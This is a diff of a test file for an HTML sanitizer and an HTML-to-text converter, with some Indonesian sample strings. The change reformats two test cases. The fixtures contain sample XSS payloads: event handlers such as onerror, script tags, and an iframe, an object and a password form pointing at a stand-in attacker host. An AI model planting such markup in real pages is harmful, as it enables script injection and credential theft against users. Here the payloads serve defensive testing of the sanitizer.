@@ -30,7 +30,10 @@ describe('sanitizeHtml', () => {
     ['an event handler on an image', '<img src="https://cdn.example.com/a.png" onerror="window.pwned = 1">'],
     ['an event handler on text', '<b onmouseover="window.pwned = 1" onclick="x()">hover</b>'],
     ['a frame', '<iframe src="https://evil.example.com"></iframe>'],
-    ['a form that posts elsewhere', '<form action="https://evil.example.com"><input name="password"><button>Kirim</button></form>'],
+    [
+      'a form that posts elsewhere',
+      '<form action="https://evil.example.com"><input name="password"><button>Kirim</button></form>',
+    ],
     ['a style sheet that restyles the app', '<style>body { display: none }</style>text'],
     ['an inline style that covers the screen', '<div style="position:fixed;inset:0;background:red">x</div>'],
     ['an object', '<object data="https://evil.example.com/x.swf"></object>'],
@@ -93,7 +96,11 @@ describe('sanitizeHtml', () => {
 describe('htmlToText', () => {
   it.each([
     ['plain text', 'Kak, stok oli ada?', 'Kak, stok oli ada?'],
-    ['inline markup', 'Pesanan saya <b>INV-OL-0101</b> kapan <i>dikirim</i>?', 'Pesanan saya INV-OL-0101 kapan dikirim?'],
+    [
+      'inline markup',
+      'Pesanan saya <b>INV-OL-0101</b> kapan <i>dikirim</i>?',
+      'Pesanan saya INV-OL-0101 kapan dikirim?',
+    ],
     ['line breaks and blocks', '<p>Halo</p><p>kak</p>baris<br>baru', 'Halo kak baris baru'],
     ['what never runs nor shows', 'a<script>alert(1)</script><style>p{}</style><img src=x onerror=alert(1)>b', 'ab'],
     ['escaped tags, which are text', '&lt;b&gt;tebal&lt;/b&gt;', '<b>tebal</b>'],
